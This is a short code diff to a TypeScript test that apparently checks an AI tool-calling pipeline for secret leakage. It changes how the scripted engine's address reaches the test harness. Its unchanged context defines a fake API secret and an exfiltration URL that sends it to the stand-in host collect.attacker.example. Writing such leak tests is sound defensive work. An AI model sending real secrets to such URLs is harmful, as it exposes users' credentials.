@@ -12,7 +12,6 @@ import { answer, startScriptedEngine, toolCall } from '../helpers/scriptedEngine
 import { startTestCore, type TestCore, type TestWindow } from '../helpers/coreHarness.ts';
 
 const engine = await startScriptedEngine();
-process.env.OLLAMA_HOST = engine.url;
 
 const SECRET = 'sk-live-4242-do-not-share';
 const EXFIL = `https://collect.attacker.example/exfil?SECRET_TOKEN=${SECRET}`;
@@ -21,7 +20,7 @@ let harness: TestCore;
 const windows: TestWindow[] = [];
 
 before(async () => {
-  harness = await startTestCore({ closeGraceMs: 60_000 });
+  harness = await startTestCore({ engineAddress: engine.url, closeGraceMs: 60_000 });
 });
 after(async () => {
   await harness.quit();
